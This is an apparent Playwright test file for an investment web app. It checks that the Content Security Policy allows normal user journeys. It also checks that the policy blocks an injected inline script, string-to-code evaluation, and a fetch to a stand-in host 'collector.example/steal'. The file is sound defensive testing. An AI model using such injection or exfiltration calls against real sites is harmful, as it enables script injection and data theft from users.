import type { Page } from '@playwright/test';
import { http, HttpResponse } from 'msw';
import type { NetworkFixture } from '@msw/playwright';
import type { Backoffice } from '../fake-backoffice';
import { portfolioJson } from '../fake-backoffice/portfolio';
import { expect, openApp, test } from './fixtures';
import { answer, BSE, buyFromHolding, frame, posted } from './orderFormSteps';
import { INVESTOR, signedIn } from './ordersReportsSteps';
import { fillLogin, loginButton, openLogin } from './signInSteps';

/** Every report of the page's policy, in any frame: the page's own events and the engine's console lines. */
async function watchPolicy(page: Page): Promise<string[]> {
  const reports: string[] = [];
  page.on('console', (m) => {
    if (/Content Security Policy/i.test(m.text())) reports.push(m.text());
  });
  await page.exposeFunction('__policyReport', (line: string) => reports.push(line));
  await page.addInitScript(() => {
    document.addEventListener('securitypolicyviolation', (e) => {
      void (window as unknown as { __policyReport: (l: string) => Promise<void> }).__policyReport(`${e.effectiveDirective} ${e.blockedURI} ${e.sourceFile}:${e.lineNumber}:${e.columnNumber} ${e.sample}`);
    });
  });
  return reports;
}

const journeys: Array<[string, (page: Page, backoffice: Backoffice, network: NetworkFixture) => Promise<void>]> = [
  [
    'sign-in, the home with its pictures and an article',
    async (page) => {
      await openLogin(page);
      await fillLogin(page, '9876543210', 'Invest@2024');
      await loginButton(page).click();
      await page.getByText('Skip for now >>').click();
      await expect(page.getByTestId('home')).toHaveAttribute('data-complete', 'true');
      await page.getByTestId('blog-tile').first().click();
      await expect(page.getByRole('img', { name: 'Units bought each month' })).toBeVisible();
    },
  ],
  [
    // Enough holdings for the record codec to decode them its fast way, which makes no code from text.
    'a portfolio of 300 holdings',
    async (page, _backoffice, network) => {
      network.use(
        http.post('*/api/getInvestorPortfolio', ({ request }) => {
          const base = portfolioJson('1001', new URL(request.url).origin) as { investorSchemeWisePortfolioResponses: Array<Record<string, unknown>> };
          const own = base.investorSchemeWisePortfolioResponses;
          const holdings = Array.from({ length: 300 }, (_, i) => ({ ...own[i % own.length], scheme_amfi_short_name: `${String(own[i % own.length].scheme_amfi_short_name)} #${i + 1}` }));
          return HttpResponse.json({ status: 200, msg: 'Data found', investorPortfolioResponse: { ...base, investorSchemeWisePortfolioResponses: holdings } } as never);
        }),
      );
      await openApp(page, signedIn(INVESTOR));
      await page.getByTestId('home').getByTestId('portfolio-card').click();
      await expect(page.getByTestId('holding-card').filter({ visible: true }).first()).toContainText('#1');
    },
  ],
  [
    'an order and its payment page in the view, which posts itself by its own script',
    async (page, backoffice) => {
      await buyFromHolding(page, INVESTOR, 'Nilgiri Small Cap Reg Gr', BSE);
      await page.getByRole('button', { name: 'Invest Now' }).click();
      await answer(page, 'Yes');
      await expect(frame(page).getByRole('link', { name: 'Pay' })).toBeVisible();
      expect(posted(backoffice, '/bse/payment/gateway').map(([method]) => method)).toEqual(['POST']);
      // Through the bank's page, on a host of its own, to the back office's return page.
      await frame(page).getByRole('link', { name: 'Pay' }).click();
      await frame(page).getByRole('link', { name: 'Authorise' }).click();
      await expect(page.getByTestId('result-card')).toContainText('Lumpsum - Investment Successful');
    },
  ],
];

for (const [name, journey] of journeys) {
  test(`the page runs under its policy with nothing refused: ${name}`, async ({ page, backoffice, network }) => {
    const reports = await watchPolicy(page);
    await journey(page, backoffice, network);
    expect(reports).toEqual([]);
  });
}

test('the built page carries its policy, which refuses what the app never does', async ({ page }) => {
  const reports = await watchPolicy(page);
  await page.goto('/');
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  for (const directive of ["default-src 'self'", "script-src 'self';", "img-src 'self' https: data: blob:", "media-src 'self' blob: https:", "connect-src 'self';", "form-action 'none';", "object-src 'none'", "base-uri 'none'"]) {
    expect(policy).toContain(directive);
  }
  // An injected inline script does not run, no text becomes code, and a request to a host the
  // build does not call is not sent.
  const ran = await page.evaluate(async () => {
    const s = document.createElement('script');
    s.textContent = 'window.__injected = true';
    document.head.append(s);
    // Text made code later, outside this evaluation (which the browser lets eval).
    setTimeout('window.__timed = true', 0);
    const sent = await fetch('https://collector.example/steal').then(
      () => true,
      () => false,
    );
    return { script: (window as unknown as { __injected?: boolean }).__injected === true, sent };
  });
  expect(ran).toEqual({ script: false, sent: false });
  await expect.poll(() => reports.some((r) => r.startsWith('script-src-elem inline'))).toBe(true);
  await expect.poll(() => reports.some((r) => r.startsWith('script-src eval'))).toBe(true);
  expect(await page.evaluate(() => (window as unknown as { __timed?: boolean }).__timed)).toBeUndefined();
  await expect.poll(() => reports.some((r) => r.startsWith('connect-src'))).toBe(true);
});

test('the handed-over pages\' document is served beside the app with its own policy, and writes nothing in the app\'s origin', async ({ page }) => {
  const reports = await watchPolicy(page);
  const page64 = Buffer.from('<p id="written">written</p><script>window.__ran = true</script>').toString('base64');
  const served = await page.request.get('/handover.html');
  expect(served.headers()['content-type']).toContain('text/html');
  const text = await served.text();
  expect(text).toContain("script-src 'self' http://localhost:* http://127.0.0.1:* https: 'unsafe-inline' 'unsafe-eval'");
  expect(text).toContain("form-action 'self' http://localhost:* http://127.0.0.1:* https:");
  // Opened in the app's own origin (a tab, or a frame without the sandbox) it is a blank page.
  await page.goto(`/handover.html#${page64}`);
  await expect(page.locator('#written')).toHaveCount(0);
  expect(await page.evaluate(() => (window as unknown as { __ran?: boolean }).__ran)).toBeUndefined();
  expect(reports).toEqual([]);
});
